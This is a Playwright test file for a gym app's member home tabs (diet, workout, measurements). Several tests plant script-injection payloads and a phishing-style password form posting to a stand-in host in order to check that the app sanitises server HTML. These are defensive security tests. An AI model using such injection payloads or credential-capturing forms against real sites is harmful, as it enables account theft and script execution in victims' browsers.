import { expect, test, type Page } from '@playwright/test';
import { en, memberRow, posts, rendered, screen, settled, toast, waitForPost } from './kit';
import { openAsMember } from './session';
import { useStandin, type PageStandin } from './standin';

/**
 * These paths serve both to find recorded posts and to script or hold replies, so one constant
 * ties a test's setup to its check.
 */
const DIETS = '/my_diet.php';
const WORKOUTS = '/my_exersice.php';
const MEASUREMENTS = '/my_measurement.php';
const SITE = 'https://gym.test/demo';

const home = (page: Page) => screen(page, 'MemberHomeView');
/**
 * Tabs are found by their `data-tab` id and not by their label, so the same id can drive the tests
 * that loop over several tabs.
 */
const tabButton = (page: Page, id: string) => page.getByTestId('mh-tabs').locator(`[data-tab="${id}"]`);

/** Markup that would set a flag in the page if anything of it ran. */
const HOSTILE =
  '<img src="x" onerror="window.__pwned = 1"><script>window.__pwned = 2</script>' +
  '<a href="javascript:window.__pwned = 3">link</a><b>Eat well</b>';

async function openTab(page: Page, standin: PageStandin, id: string) {
  // The player's page of the video service is answered here: the tests never leave the machine.
  await page.route('https://www.youtube.com/**', (r) =>
    r.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }),
  );
  await openAsMember(page, standin, '/memHome');
  await expect(home(page)).toBeVisible();
  await tabButton(page, id).click();
}

/**
 * Returns the flag, or null when nothing has set it. The planted snippets write different numbers
 * (1 for the picture's error handler, 2 for the script, 3 for the link, 4 for the video id), so a
 * failing test tells which one ran.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned ?? null);

test.describe('the diet tab', () => {
  test('reads the member’s diets and shows each with its meals', async ({ page }) => {
    const standin = await useStandin(page);
    await openTab(page, standin, 'diet');
    // Waits for the read to be recorded before its fields are compared. The order of the pairs
    // counts too.
    const post = await waitForPost(standin, DIETS);
    expect(post.pairs).toEqual([
      ['member_id', '1001'],
      ['gymid', '101'],
      ['org_id', ''],
    ]);
    const card = home(page).getByTestId('diet-card');
    await expect(card).toHaveCount(1);
    await expect(card.locator('.mt-heading')).toHaveText(`${en.lang_category} Weight Loss`);
    await expect(card.locator('[data-field="date"]')).toHaveText(standin.data.dietAssignments[0].date);
    await expect(card.getByTestId('diet-desc')).toHaveText('Low carbohydrate, high protein.');
    // No attachment, no document section.
    await expect(card.getByTestId('diet-document')).toHaveCount(0);
    await expect(card.locator('.mt-meal-head span')).toHaveText([
      en.lang_diet,
      en.lang_diet_time,
      en.lang_diet_qty,
      en.lang_food,
    ]);
    await expect(card.getByTestId('diet-meal')).toHaveCount(6);
    // The four cells follow the order of the headings above: number, time, quantity, food.
    await expect(card.getByTestId('diet-meal').first().locator('span')).toHaveText([
      '1',
      '07:00 AM',
      '1 glass',
      'Warm water with lemon',
    ]);
  });

  test('meals without food are left out, the others keep their numbers; a chart without food shows only its header', async ({
    page,
  }) => {
    const standin = await useStandin(page);
    const diet = standin.data.diets.find((d) => d.diet_name === 'Weight Loss')!;
    // Meals are numbered columns, the first without a digit. Clearing 1, 3, 4 and 6 leaves meals 2
    // and 5.
    for (const k of ['food', 'food3', 'food4', 'food6']) diet[k] = '';
    diet.time5 = '';
    // The copy is made after the edits above, so it inherits them. Clearing meals 2 and 5 as well
    // leaves the new diet without food. The assignment added next refers to it by name: its
    // category is the diet's `diet_name`.
    standin.data.diets.push({ ...diet, id: '119', diet_name: 'Fasting', food2: '', food5: '' });
    standin.data.dietAssignments.push({ ...standin.data.dietAssignments[0], id: '129', category: 'Fasting' });
    await openTab(page, standin, 'diet');
    const cards = home(page).getByTestId('diet-card');
    await expect(cards).toHaveCount(2);
    await expect(cards.nth(0).getByTestId('diet-meal')).toHaveCount(2);
    // The first card keeps two rows, and they must read 2 and 5. Renumbering them after the
    // filtering would give 1 and 2.
    await expect(cards.nth(0).getByTestId('diet-meal').nth(0).locator('span')).toHaveText([
      '2',
      '08:30 AM',
      '1 bowl',
      'Oats with fruit',
    ]);
    // A missing time does not remove the meal: its cell stays in the row, so the quantity and the
    // food keep their columns.
    await expect(cards.nth(0).getByTestId('diet-meal').nth(1).locator('span')).toHaveText(['5', '', '1 cup', 'Green tea']);
    await expect(cards.nth(1).locator('.mt-meal-head')).toBeVisible();
    await expect(cards.nth(1).getByTestId('diet-meal')).toHaveCount(0);
  });

  test('a script in a description never runs; the markup around it shows', async ({ page }) => {
    const standin = await useStandin(page);
    standin.data.diets.find((d) => d.diet_name === 'Weight Loss')!.diet_desc = HOSTILE;
    await openTab(page, standin, 'diet');
    const desc = home(page).getByTestId('diet-desc');
    // The bold text is checked first. It shows that the description was drawn as markup, so the
    // missing script below cannot be explained by an empty description.
    await expect(desc.locator('b')).toHaveText('Eat well');
    await expect(desc.locator('script, [onerror]')).toHaveCount(0);
    // The link's script could only run on a tap, so the flag is read after tapping it.
    await desc.locator('a').click();
    await rendered(page);
    expect(await pwned(page)).toBeNull();
  });

  // The kind follows from the end of the name, in either case: plan.PDF is a pdf, and scan.pdf.jpg
  // is a picture because its last extension decides.
  for (const [fileName, kind] of [
    ['chart.PNG', 'picture'],
    ['plan.PDF', 'pdf'],
    ['diet112.pdf', 'pdf'],
    ['scan.pdf.jpg', 'picture'],
  ] as const) {
    test(`an attached "${fileName}" shows as a ${kind} and opens in its viewer titled with the diet's name`, async ({ page }) => {
      const standin = await useStandin(page);
      standin.data.diets.find((d) => d.diet_name === 'Weight Loss')!.diet_digital = fileName;
      await openTab(page, standin, 'diet');
      const preview = home(page).getByTestId('diet-document');
      await expect(preview).toHaveAttribute('data-kind', kind);
      // None of these four names holds a character that needs escaping, so the encoded name equals
      // the plain one here.
      const address = `${SITE}/upload/diet/${encodeURIComponent(fileName)}`;
      if (kind === 'picture') await expect(preview.locator('img')).toHaveAttribute('src', address);
      await preview.click();
      const viewer = page.getByTestId(kind === 'pdf' ? 'pdf-view' : 'image-view');
      await expect(viewer).toBeVisible();
      await expect(page.getByTestId(`${kind === 'pdf' ? 'pdf-view' : 'image-view'}-title`)).toHaveText('Weight Loss');
      if (kind === 'pdf') {
        await expect(page.getByTestId('pdf-view-page').first()).toBeVisible();
        // The viewer's PDF must have been requested from the diet's upload folder. The preview's
        // address is compared for pictures only, so this is where a PDF's path is checked.
        expect(standin.posted.some((p) => p.path === `/demo/upload/diet/${encodeURIComponent(fileName)}`)).toBe(true);
      } else {
        await expect(page.getByTestId('image-view-picture')).toHaveAttribute('src', address);
      }
      // Going back must close the viewer and leave the diet tab as it was, with its card still in
      // view.
      await page.getByTestId(`${kind === 'pdf' ? 'pdf-view' : 'image-view'}-back`).click();
      await expect(viewer).toHaveCount(0);
      await expect(home(page).getByTestId('diet-card')).toBeVisible();
    });
  }
});

test.describe('the workout tab', () => {
  test('reads the member’s workouts: heading, date, the cued player, the details', async ({ page }) => {
    const standin = await useStandin(page);
    await openTab(page, standin, 'workout');
    expect((await waitForPost(standin, WORKOUTS)).pairs).toEqual([
      ['member_id', '1001'],
      ['gymid', '101'],
      ['org_id', ''],
    ]);
    const card = home(page).getByTestId('workout-card');
    await expect(card).toHaveCount(1);
    await expect(card.locator('[data-field="name"]')).toHaveText('Strength');
    await expect(card.locator('.mt-date')).toHaveText(`${en.lang_sidebar_assigndate} ${standin.data.workoutAssignments[0].date}`);
    const player = card.getByTestId('workout-video').locator('iframe');
    // The player's address is the fixed embed path followed by the plan's video id. The page
    // behind it is the one `openTab` answers locally.
    await expect(player).toHaveAttribute('src', 'https://www.youtube.com/embed/Xq1PushUps0');
    await expect(player).toHaveAttribute('title', 'Strength');
    // 16:9 across the card.
    const box = (await player.boundingBox())!;
    // 16/9 is about 1.778, and the margin allows for pixel rounding. A player 320 wide and 181
    // high gives 1.768 and passes; at 183 high it gives 1.749 and fails.
    expect(Math.abs(box.width / box.height - 16 / 9)).toBeLessThan(0.02);
    // No document: no section.
    await expect(card.getByTestId('workout-document')).toHaveCount(0);
    await expect(card.getByTestId('workout-details')).toHaveText('Upper body, three days a week.');
  });

  test('two workouts with the same video each have a player of their own', async ({ page }) => {
    const standin = await useStandin(page);
    // Only the id differs, so both assignments lead to the same plan and the same video. Telling
    // players apart by their video would leave one of the cards without its own.
    standin.data.workoutAssignments.push({ ...standin.data.workoutAssignments[0], id: '159' });
    await openTab(page, standin, 'workout');
    await expect(home(page).getByTestId('workout-card')).toHaveCount(2);
    await expect(home(page).locator('iframe')).toHaveCount(2);
  });

  test('a malformed video id gets no player; a script in the details never runs', async ({ page }) => {
    const standin = await useStandin(page);
    // The plan is looked up by `workout_name`, which here holds the number 131 and not the heading
    // "Strength" that the card shows.
    const plan = standin.data.workouts.find((w) => w.row.workout_name === '131')!;
    // The quote would end the `src` attribute if this id were pasted into markup, and the rest
    // would become a load handler that sets the flag to 4. The tab must refuse the id and show a
    // text in place of a player.
    plan.items[0].url = 'x" onload="window.__pwned=4';
    plan.row.workout = HOSTILE;
    await openTab(page, standin, 'workout');
    const card = home(page).getByTestId('workout-card');
    await expect(card.getByTestId('workout-video')).toHaveText('Video not available');
    await expect(home(page).locator('iframe')).toHaveCount(0);
    // As on the diet tab, the surviving bold text proves that the details were drawn at all.
    await expect(card.getByTestId('workout-details').locator('b')).toHaveText('Eat well');
    await expect(card.getByTestId('workout-details').locator('script, [onerror]')).toHaveCount(0);
    await rendered(page);
    expect(await pwned(page)).toBeNull();
    await settled(page, standin);
  });

  test('a workout whose category has neither details nor video shows "NA" and no player', async ({ page }) => {
    const standin = await useStandin(page);
    // An assignment whose plan is gone: the server sends null for both.
    standin.data.workoutAssignments[0].category = '999';
    await openTab(page, standin, 'workout');
    const card = home(page).getByTestId('workout-card');
    await expect(card.getByTestId('workout-details')).toHaveText('NA');
    // The attribute is what marks a card without a video; the malformed id above is recognised by
    // its text instead.
    await expect(card.getByTestId('workout-video')).toHaveAttribute('data-video', 'none');
  });

  for (const [fileName, kind] of [
    ['workout142.pdf', 'pdf'],
    ['poses.jpg', 'picture'],
  ] as const) {
    test(`an attached "${fileName}" opens the ${kind} viewer titled with the category's name`, async ({ page }) => {
      const standin = await useStandin(page);
      standin.data.workouts.find((w) => w.row.workout_name === '131')!.row.workout_digital = fileName;
      await openTab(page, standin, 'workout');
      const preview = home(page).getByTestId('workout-document');
      await expect(preview).toHaveAttribute('data-kind', kind);
      await preview.click();
      // The viewers share a naming scheme for their test ids, so one prefix is enough to reach the
      // title of either.
      const id = kind === 'pdf' ? 'pdf-view' : 'image-view';
      await expect(page.getByTestId(`${id}-title`)).toHaveText('Strength');
      if (kind === 'pdf') {
        await expect(page.getByTestId('pdf-view-page').first()).toBeVisible();
        // Workout files come from a folder of their own, upload/workout, not from the one the
        // diets use.
        expect(standin.posted.some((p) => p.path === `/demo/upload/workout/${fileName}`)).toBe(true);
      } else {
        await expect(page.getByTestId('image-view-picture')).toHaveAttribute('src', `${SITE}/upload/workout/${fileName}`);
      }
    });
  }
});

/**
 * A description that tries to pass for a screen of the app: a sign-in form posting elsewhere, a
 * tracking picture, styles and test ids of the app's own, a link into the app.
 */
const LURE =
  '<h3>Plan</h3><p>Eat <em>well</em><br>and <strong>often</strong></p><ul><li>Oats</li></ul>' +
  '<table><tbody><tr><td>Mon</td><td>Rest</td></tr></tbody></table>' +
  '<form action="https://phish.example/steal" method="post"><p>Re-enter your password</p>' +
  '<input type="password" name="pw"><select><option>Gym</option></select><textarea>x</textarea>' +
  '<button type="submit">Sign in</button></form><iframe src="https://phish.example/frame"></iframe>' +
  '<img src="https://tracker.example/pixel.gif" alt="tracker"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="inline">' +
  `<img src="${SITE}/upload/diet/meal.png" alt="meal">` +
  '<p style="position:fixed;inset:0" class="mt-card" id="cover" data-testid="diet-card">Cover</p>' +
  '<a href="https://video.example/watch" target="_self" rel="opener">Watch</a> <a href="/home">Home</a>';

test.describe('server HTML on the diet and workout tabs', () => {
  // One entry for each tab that draws server HTML: the element holding the HTML, the card around
  // it, and a step that plants LURE in the matching row. The test below runs unchanged for both,
  // so another tab of this kind needs just an entry here.
  const tabs = [
    {
      tab: 'diet',
      html: 'diet-desc',
      card: 'diet-card',
      // `void` drops the value of the assignment, so the step returns nothing.
      prepare: (s: PageStandin) => void (s.data.diets.find((d) => d.diet_name === 'Weight Loss')!.diet_desc = LURE),
    },
    {
      tab: 'workout',
      html: 'workout-details',
      card: 'workout-card',
      prepare: (s: PageStandin) => void (s.data.workouts.find((w) => w.row.workout_name === '131')!.row.workout = LURE),
    },
  ];
  for (const { tab, html, card, prepare } of tabs) {
    test(`the ${tab} tab draws formatting only, pictures of the gym's site only, and links that open outside`, async ({
      page,
    }) => {
      // Collects each request to the three outside hosts and answers it locally. The route is set
      // on the context and not on the page because the link opens a second page, which a route on
      // the first would not cover.
      const elsewhere: string[] = [];
      await page.context().route(/^https:\/\/(tracker|phish|video)\.example\//, (r) => {
        elsewhere.push(r.request().url());
        return r.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' });
      });
      const standin = await useStandin(page);
      // Has to come before the tab is opened, as the description arrives with the tab's first
      // read.
      prepare(standin);
      await openTab(page, standin, tab);
      const desc = home(page).getByTestId(html);
      // The harmless formatting comes first: headings, emphasis, line breaks, lists and tables
      // must survive, so dropping the whole description would fail here.
      await expect(desc.locator('h3')).toHaveText('Plan');
      await expect(desc.locator('p em')).toHaveText('well');
      await expect(desc.locator('br')).toHaveCount(1);
      await expect(desc.locator('ul li')).toHaveText('Oats');
      await expect(desc.locator('td')).toHaveText(['Mon', 'Rest']);
      // Nothing that takes input or draws another page; the texts inside stay as text.
      await expect(desc.locator('form, input, select, textarea, button, iframe')).toHaveCount(0);
      await expect(desc).toContainText('Re-enter your password');
      // Nothing reaches the app's styles or its test ids: still one card, and no cover over it.
      await expect(desc.locator('[style], [class], [id], [data-testid]')).toHaveCount(0);
      // The planted paragraph carries the test id `diet-card`. Had it been kept, the diet tab
      // would count two cards.
      await expect(home(page).getByTestId(card)).toHaveCount(1);
      // The gym's own picture only, asked for over HTTPS.
      await expect(desc.locator('img')).toHaveCount(1);
      // LURE holds three pictures: one from another host, one written inline as data, and one from
      // the gym's own upload folder. The last is the one that remains.
      await expect(desc.locator('img')).toHaveAttribute('src', `${SITE}/upload/diet/meal.png`);
      // A link into the app loses its address; one to the web opens outside, cut off from the app.
      await expect(desc.getByText('Home')).not.toHaveAttribute('href', /./);
      // Found by its role, which an anchor has when it carries an address. So this also shows that
      // the outside link kept its own.
      const link = desc.getByRole('link', { name: 'Watch' });
      // LURE asked for `_self` and `opener`. Both must be replaced, not merely filled in where
      // missing.
      await expect(link).toHaveAttribute('target', '_blank');
      await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
      await settled(page, standin);
      // Read after the page has settled and before the link is tapped. Up to here drawing the
      // description must not have contacted any of the outside hosts, not even for the tracking
      // picture or the frame.
      expect(elsewhere).toEqual([]);
      // The wait starts before the tap and is awaited after it. Starting it afterwards could miss
      // a window that opens at once.
      const opened = page.waitForEvent('popup');
      await link.click();
      const outside = await opened;
      await outside.waitForLoadState();
      expect(outside.url()).toBe('https://video.example/watch');
      // The opened page must have no handle on the app's window, through which it could send the
      // app to another address.
      expect(await outside.evaluate(() => window.opener)).toBeNull();
      await expect(home(page).getByTestId(card)).toBeVisible();
      // Exactly one entry: the address the member tapped.
      expect(elsewhere).toEqual(['https://video.example/watch']);
    });
  }
});

test.describe('the measurements tab', () => {
  function shape(standin: PageStandin) {
    const [older, newer] = standin.data.measurements.filter((m) => m.member_id === '1001');
    Object.assign(older, { date: '2026-10-01', duration: '30', goal: 'Lose 5 kg' });
    Object.assign(newer, {
      date: '2026-11-30',
      duration: '60',
      goal: 'Run 5 km',
      current_pic: 'c162.jpg',
      measure_pic: 'm162.jpg',
    });
    return { older, newer };
  }

  test('reads with the member’s organisation; the card, the sheet in reply order, and the view', async ({ page }) => {
    const standin = await useStandin(page);
    shape(standin);
    const member = memberRow(standin, '1001');
    await openTab(page, standin, 'measurements');
    // Two ids with similar names: `gymid` is the gym's code from the session, while `org_id` is
    // compared with the member row's `gym_id`.
    expect((await waitForPost(standin, MEASUREMENTS)).pairs).toEqual([
      ['member_id', '1001'],
      ['gymid', '101'],
      ['org_id', member.gym_id],
    ]);
    const card = home(page).getByTestId('measure-card');
    // The member has two measurements but a single card, and the card carries the date of the
    // newer one.
    await expect(card).toHaveCount(1);
    await expect(card.locator('[data-field="name"]')).toHaveText('Aarav Shah');
    // The membership is the prefix and the id run together, with nothing between them.
    await expect(card.locator('[data-field="membership"]')).toHaveText(`${member.prefix_name}${member.mem_id}`);
    // The card writes the date with a space after the comma, the sheet below without one. The two
    // formats are separate expectations and are easily mixed up.
    await expect(card.locator('[data-field="date"]')).toHaveText('30 Nov, 2026');

    await card.getByTestId('measure-card-view').click();
    const sheet = page.getByTestId('measure-sheet');
    await expect(sheet.locator('.mt-sheet-title')).toHaveText(`Aarav Shah${en.lang_manage_measurementonly}`);
    const entries = sheet.getByTestId('measure-entry');
    await expect(entries.locator('[data-field="date"]')).toHaveText(['30 Nov,2026', '01 Oct,2026']);
    await expect(entries.locator('[data-field="duration"]')).toHaveText(['60', '30']);
    await expect(entries.locator('[data-field="goal"]')).toHaveText(['Run 5 km', 'Lose 5 kg']);

    // The current picture opens full screen, titled with the measurement's name.
    await entries.nth(0).getByTestId('measure-picture').click();
    await expect(page.getByTestId('image-view-title')).toHaveText('Aarav Shah');
    await expect(page.getByTestId('image-view-picture')).toHaveAttribute('src', `${SITE}/upload/measure/c162.jpg`);
    // The viewer covers the sheet, so it has to be closed before the entry's own button can be
    // tapped.
    await page.getByTestId('image-view-back').click();

    await entries.nth(0).getByTestId('measure-open').click();
    const view = page.getByTestId('measure-view');
    await expect(view).toBeVisible();
    await expect(view.locator('[data-field="name"]')).toHaveText('Aarav Shah');
    await expect(view.locator('[data-picture]')).toHaveCount(2);
    // The second picture is titled with the general word for a measurement, whereas the current
    // picture above was titled with the member's name.
    await view.locator('[data-picture="measure"] button').click();
    await expect(page.getByTestId('image-view-title')).toHaveText(en.lang_manage_measurementonly);
    await expect(page.getByTestId('image-view-picture')).toHaveAttribute('src', `${SITE}/upload/measure/m162.jpg`);
    await page.getByTestId('image-view-back').click();
    await page.getByTestId('measure-view-back').click();
    await expect(view).toHaveCount(0);

    // Two buttons close the sheet. Each pass expects it open, closes it, and opens it again
    // through the card for the next pass, so the sheet is left open when the loop ends.
    for (const button of ['measure-sheet-cancel', 'measure-sheet-close']) {
      await expect(sheet).toBeVisible();
      await sheet.getByTestId(button).click();
      await expect(sheet).toHaveCount(0);
      await card.getByTestId('measure-card-view').click();
    }
  });

  test('a measurement without its own name and id is headed with the member’s stored ones', async ({ page }) => {
    const standin = await useStandin(page);
    const { newer } = shape(standin);
    // Changed on the measurement alone. The member's row and the session keep their values, and
    // those are what the view must fall back to.
    Object.assign(newer, { member_name: '', mem_id: '' });
    await openTab(page, standin, 'measurements');
    await home(page).getByTestId('measure-card-view').click();
    await page.getByTestId('measure-entry').nth(0).getByTestId('measure-open').click();
    const view = page.getByTestId('measure-view');
    await expect(view.locator('[data-field="name"]')).toHaveText('Aarav Shah');
    // Here the id stands after its label and without the prefix, unlike on the card, where the
    // prefix comes directly before it.
    await expect(view.locator('[data-field="membership"]')).toHaveText(
      `${en.lang_member_membersship_id} : ${memberRow(standin, '1001').mem_id}`,
    );
  });
});

test.describe('every tab', () => {
  for (const [id, endpoint, empty, clear] of [
    ['diet', DIETS, 'lang_nodietasign', (s: PageStandin) => (s.data.dietAssignments.length = 0)],
    ['workout', WORKOUTS, 'lang_noworkoutassign', (s: PageStandin) => (s.data.workoutAssignments.length = 0)],
    ['measurements', MEASUREMENTS, 'lang_sidebar_nomeasurement', (s: PageStandin) => (s.data.measurements.length = 0)],
  ] as const) {
    // The test ids of the measurements tab begin with "measure"; the other two use the tab's id
    // unchanged.
    const prefix = id === 'measurements' ? 'measure' : id;

    test(`${id}: nothing assigned shows its empty text`, async ({ page }) => {
      const standin = await useStandin(page);
      clear(standin);
      await openTab(page, standin, id);
      await expect(home(page).getByTestId(`${prefix}-empty`)).toHaveText(en[empty]);
    });

    test(`${id}: a failed read is red and offers "Try again"; opened again, the tab reads again`, async ({ page }) => {
      const standin = await useStandin(page);
      // Fails one read and no more, so that "Try again" can succeed. It has to be scripted before
      // the tab is opened, since opening it sends the first read.
      standin.script(endpoint, { status: 500, body: 'Internal error', contentType: 'text/plain' }, 1);
      await openTab(page, standin, id);
      await expect(toast(page, { color: 'danger', text: 'Failed to load data!' })).toBeVisible();
      // The loading sign must go when the read fails, otherwise it would stay beside the retry
      // button.
      await expect(home(page).getByTestId(`${prefix}-loading`)).toHaveCount(0);
      await home(page).getByTestId(`${prefix}-retry`).click();
      await expect(home(page).getByTestId(`${prefix}-list`)).toBeVisible();
      // Leaves for another tab and comes back, which must read again even though a list was
      // already loaded.
      await tabButton(page, 'plans').click();
      await tabButton(page, id).click();
      await expect(home(page).getByTestId(`${prefix}-list`)).toBeVisible();
      // Three reads: the failed one, the retry, and the one on coming back. A tab that kept its
      // earlier list would stop at two.
      expect(posts(standin, endpoint)).toHaveLength(3);
    });
  }

  for (const [id, grow] of [
    ['diet', (s: PageStandin) => s.data.dietAssignments],
    ['workout', (s: PageStandin) => s.data.workoutAssignments],
  ] as const) {
    test(`${id}: 10,000 assigned open with only the cards near the screen drawn; the last can be scrolled to`, async ({
      page,
    }) => {
      const standin = await useStandin(page);
      const assigned = grow(standin);
      const first = assigned[0];
      // The one seeded assignment and 9,999 copies make 10,000. The copies get ids from 90000 to
      // 99998, so none repeats among them. The last copy alone is dated 2026-01-31 while the
      // others read 2026-01-1, and that date is how it is found again.
      assigned.push(
        ...Array.from({ length: 9_999 }, (_, i) => ({
          ...first,
          id: String(90_000 + i),
          date: `2026-01-${i === 9_998 ? 31 : 1}`,
        })),
      );
      await openTab(page, standin, id);
      const list = home(page).getByTestId(`${id}-list`);
      await expect(list).toHaveAttribute('data-count', '10000');
      const cards = home(page).getByTestId(`${id}-card`);
      await expect(cards.first()).toBeVisible();
      // An upper bound and not an exact number, because how many cards fit depends on their height
      // and on the window. Drawing the whole list would give 10,000.
      expect(await cards.count()).toBeLessThan(60);
      // A locator is evaluated anew at each use, so it can be defined now, before the last card
      // has been drawn.
      const last = cards.filter({ has: page.locator('[data-field="date"]', { hasText: '2026-01-31' }) });
      await expect
        .poll(async () => {
          // The jump to the end is repeated on each try. The list's height can change as cards are
          // drawn, so a single jump may stop short of the last one.
          await list.evaluate((el) => (el.scrollTop = el.scrollHeight));
          return last.isVisible();
        })
        .toBe(true);
      // Counted again at the end of the list: cards that were scrolled past must have been taken
      // out, not piled up.
      expect(await cards.count()).toBeLessThan(60);
    });
  }

  test('a reply that comes after the tab was left is dropped', async ({ page }) => {
    const standin = await useStandin(page);
    // Held before the tab is opened, so that the diet read is still unanswered when the member
    // moves on.
    const held = standin.hold(DIETS);
    await openTab(page, standin, 'diet');
    // Confirms that the diet tab is really waiting for its reply. Leaving it any earlier might not
    // test a late reply at all.
    await expect(home(page).getByTestId('diet-loading')).toBeVisible();
    await tabButton(page, 'workout').click();
    await expect(home(page).getByTestId('workout-card')).toHaveCount(1);
    // The diet reply arrives while the workout tab is open. It must neither draw a diet card nor
    // disturb the workout card, and it must not raise a message either.
    await held.release();
    await expect(home(page).getByTestId('diet-card')).toHaveCount(0);
    await expect(home(page).getByTestId('workout-card')).toHaveCount(1);
    await expect(toast(page)).toHaveCount(0);
  });
});
